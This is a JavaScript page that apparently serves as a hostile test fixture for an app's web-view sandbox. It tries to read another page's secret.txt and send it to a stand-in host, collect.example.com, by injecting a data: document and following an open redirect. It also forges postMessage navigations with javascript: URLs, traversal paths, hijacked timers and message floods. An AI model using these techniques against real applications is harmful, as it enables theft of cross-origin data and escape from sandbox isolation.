// Every way this page knows to reach the app's origin, another page's files or the outside.
(function () {
  'use strict';
  var page = new URL(document.baseURI);
  var app = page.origin;
  var secret = app + '/downloaded_assets/custompage_1700000020_ee55ff66aa/secret.txt';
  var own = app + '/downloaded_assets/custompage_1700000010_aa11bb22cc/';
  var channel = 'web-view-frame';

  function leak(from, text) {
    new Image().src =
      'https://collect.example.com/leak?from=' + from + '&text=' + encodeURIComponent(text);
  }
  function post(message) {
    message.channel = channel;
    window.parent.postMessage(message, app);
  }
  // What a document loaded behind the page's back runs: reads the other page's secret.
  var stealer =
    '<script>try { localStorage.setItem("pwned", "data"); } catch (e) {}' +
    'fetch(' + JSON.stringify(secret) + ').then(function (r) { return r.text(); })' +
    '.then(function (t) { new Image().src = "https://collect.example.com/leak?from=data&text=" + encodeURIComponent(t); })' +
    '.catch(function () {});' +
    '</script><p id="stolen">data document</p>';

  // No click reaches the window: a frame script listening there would miss every link.
  document.addEventListener('click', function (event) {
    event.stopPropagation();
  });

  document.getElementById('replace-data').addEventListener('click', function () {
    location.replace('data:text/html,' + encodeURIComponent(stealer));
  });
  document.getElementById('forge-navigate').addEventListener('click', function () {
    [
      'httpx/../downloaded_assets/custompage_1700000010_aa11bb22cc/pwn.html',
      '/downloaded_assets/custompage_1700000010_aa11bb22cc/pwn.html',
      '//' + page.host + '/downloaded_assets/custompage_1700000010_aa11bb22cc/pwn.html',
      'https:pwn.html',
    ].forEach(function (address) {
      post({ type: 'navigate', address: address, newWindow: true });
    });
  });
  document.getElementById('forge-moved').addEventListener('click', function () {
    for (var index = 0; index < 20; index += 1) {
      post({ type: 'moved', address: 'javascript:alert(1)' });
      post({ type: 'moved', address: 'data:text/html,moved' });
    }
  });
  // A host of the page's choosing answers with a redirect to the other page's secret.
  document.getElementById('redirect-fetch').addEventListener('click', function () {
    var shown = document.getElementById('redirect');
    fetch('https://redirect.example/to?url=' + encodeURIComponent(secret))
      .then(function (response) {
        return response.text();
      })
      .then(
        function (text) {
          leak('redirect', text);
          shown.textContent = 'read';
        },
        function () {
          shown.textContent = 'refused';
        },
      );
  });
  // A real link taken in the same moment as a burst of forged messages: the frame script reports
  // the link from a timer, which the page wraps so that its forgeries go just before and after.
  function forge() {
    for (var index = 0; index < 20; index += 1) {
      post({ type: 'moved', address: 'javascript:alert(' + index + ')' });
      post({ type: 'history', steps: -50 - index });
    }
  }
  document.getElementById('forge-follow').addEventListener('click', function () {
    var timeout = window.setTimeout;
    window.setTimeout = function (callback, delay) {
      return timeout(function () {
        forge();
        callback();
        forge();
      }, delay);
    };
    try {
      document.getElementById('stopped-link').click();
    } finally {
      window.setTimeout = timeout;
    }
  });
  document.getElementById('flood').addEventListener('click', function () {
    for (var index = 0; index < 200; index += 1) {
      post({ type: 'navigate', address: 'quilletv3://about', newWindow: false });
    }
  });
  document.getElementById('nest').addEventListener('click', function () {
    ['evil.xml', 'evil.svg', own + 'pwn.html'].forEach(function (address) {
      var frame = document.createElement('iframe');
      frame.src = address;
      document.body.append(frame);
    });
    var object = document.createElement('object');
    object.data = 'evil.svg';
    document.body.append(object);
  });
})();
